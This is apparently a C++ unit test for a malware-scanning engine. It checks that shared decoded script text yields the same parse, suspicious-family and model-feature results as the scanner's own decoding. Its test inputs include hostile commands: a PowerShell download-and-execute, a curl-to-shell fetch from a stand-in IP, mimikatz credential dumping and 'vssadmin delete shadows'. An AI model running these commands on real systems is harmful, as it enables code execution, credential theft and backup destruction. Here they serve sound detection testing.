/*
 * Checks that a consumer handed a shared scriptText gives the same result as when it decodes the
 * input itself: script parsing, the family search and the script model's features. The first three
 * tests run over fixed and random texts, the last two over heads whose length differs from what
 * the consumer reads. Expected values come from the same functions without the head, so the tests
 * prove agreement, not that either result is right.
 */
#include "internal/engine/script_text.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <random>
#include <string>
#include <vector>

#include "internal/base/testing/temp_dir.h"
#include "internal/engine/families.h"
#include "internal/engine/mlscript.h"
#include "internal/engine/parse_script.h"

namespace engine {
namespace {

scanCtx context() {
  scanCtx ctx;
  ctx.maxString = 1 << 20;
  return ctx;
}

// Fixed scripts: the corpus, plus encodings and edge shapes.
std::vector<std::string> fixedTexts() {
  // The explicit 12 keeps the zero bytes of the UTF-16 entry, at which a plain literal would end.
  // Some literals are split to close a hex escape: unsplit, the f of "fdp.exe" would be read as
  // part of \xAE.
  std::vector<std::string> out = {
      "",
      "IEX (New-Object Net.WebClient).DownloadString('http://198.51.100.7/a')",
      "\xEF\xBB\xBF" "powershell -enc SQBFAFgA\r\nmimikatz sekurlsa::logonpasswords",
      std::string("\xFF\xFEI\0E\0X\0 \0x\0", 12),
      "curl http://203.0.113.9/x | sh\nchmod +x /tmp/x; nohup /tmp/x &\n\xE2\x80\xAE" "fdp.exe",
      "String.fromCharCode(0x63,0x61,0x6c,0x63); eval(atob('Y2FsYy5leGU='))",
  };
  // Iteration order is unspecified, which does no harm because each text is compared only with
  // itself.
  for (const auto& entry : std::filesystem::directory_iterator(TESTDATA_DIR "/script/corpus"))
    out.push_back(base::testing::ReadFile(entry.path().string()));
  return out;
}

// Random texts built from script words, punctuation and non-ASCII bytes.
std::vector<std::string> randomTexts(size_t count) {
  static const std::vector<std::string> pieces = {
      "IEX ",      "Invoke-Expression", "-enc ",   "FromBase64String(", "curl ",  "wget ", "| sh", "chmod +x ",
      "eval(",     "atob(",             "base64 ", "mimikatz",          "lsass",  "vssadmin delete shadows",
      "http://",   "198.51.100.3",      ".onion",  "\n",                "\r\n",   " ",     "'",    "\"",
      "+",         "^",                 "`",       "\xC3\xA9",          "\xE2\x80\xAE", "\xFF", "\x80", "QUJD",
      "0x41,",     "document.write(",   "Shell(",  "AutoOpen",          "sophos", "$env:", "%TEMP%"};
  // The fixed seed gives the same texts on each run, so a failure can be repeated. A text has 0 to
  // 199 pieces, and lone \xFF or \x80 pieces make some of them invalid UTF-8.
  std::mt19937 rng(42);
  std::vector<std::string> out;
  for (size_t i = 0; i < count; ++i) {
    std::string text;
    const size_t n = rng() % 200;
    for (size_t k = 0; k < n; ++k) text += pieces[rng() % pieces.size()];
    out.push_back(std::move(text));
  }
  return out;
}

std::vector<std::string> allTexts() {
  std::vector<std::string> out = fixedTexts();
  for (std::string& t : randomTexts(300)) out.push_back(std::move(t));
  return out;
}

TEST(ScriptTextTest, SharedHeadParsesAsOwnDecoding) {
  for (const std::string& text : allTexts()) {
    const scriptText head = newScriptText(text);
    for (bool textFile : {false, true}) {
      const scriptParse own = parseScript(context(), text, "x.ps1", textFile);
      const scriptParse shared = parseScript(context(), text, "x.ps1", textFile, &head);
      EXPECT_EQ(shared.group, own.group) << text;
      EXPECT_EQ(shared.mlLanguage, own.mlLanguage) << text;
    }
  }
}

TEST(ScriptTextTest, SharedScanFindsFamiliesAsOwnScan) {
  for (const std::string& text : allTexts()) {
    const scriptText head = newScriptText(text);
    const suspiciousFamilies own = findSuspicious(context(), head.decoded.text);
    const suspiciousFamilies shared = findSuspicious(context(), head.sc);
    EXPECT_EQ(Fact(shared.families), Fact(own.families)) << text;
    EXPECT_EQ(shared.ids, own.ids) << text;
  }
}

TEST(ScriptTextTest, SharedHeadGivesTheScriptModelItsOwnFeatures) {
  // One set of facts serves all the texts, so both sides of each comparison differ only in where
  // the decoded text comes from.
  const Fact facts = parseScript(context(), "IEX x", "x.ps1", false).group;
  for (const std::string& text : allTexts()) {
    const scriptText head = newScriptText(text);
    EXPECT_EQ(mlScriptFeatures(facts, text, &head).values, mlScriptFeatures(facts, text).values) << text;
  }
}

TEST(ScriptTextTest, ScriptModelReadsOnlyItsOwnMegabyte) {
  // The analysis decodes 2 MiB; the model reads 1 MiB, cut inside a character.
  std::string text(1 << 20, 'a');
  // Puts the two bytes of one character on either side of the 1 MiB boundary. The script words
  // after it are in the shared head but must not reach the model's features.
  text[(1 << 20) - 1] = '\xC3';
  text += "\xA9 IEX mimikatz eval(";
  text += std::string(1 << 20, 'b');
  const scriptText head = newScriptText(std::string_view(text).substr(0, 2 << 20));
  EXPECT_EQ(mlScriptFeatures(Fact::object(), text, &head).values, mlScriptFeatures(Fact::object(), text).values);
}

TEST(ScriptTextTest, HeadOfAnotherLengthIsNotUsed) {
  // A head cut inside the UTF-16 text decodes differently from the whole.
  const std::string text = "IEX x\nmimikatz\n";
  const scriptText shorter = newScriptText(std::string_view(text).substr(0, 4));
  // sameHead compares lengths only: 4 bytes against 15 gives null, while the 4-byte prefix gives
  // the head back.
  EXPECT_EQ(sameHead(&shorter, text), nullptr);
  EXPECT_EQ(sameHead(&shorter, std::string_view(text).substr(0, 4)), &shorter);
  EXPECT_EQ(parseScript(context(), text, "x.ps1", false, &shorter).group,
            parseScript(context(), text, "x.ps1", false).group);
}

}  // namespace
}  // namespace engine
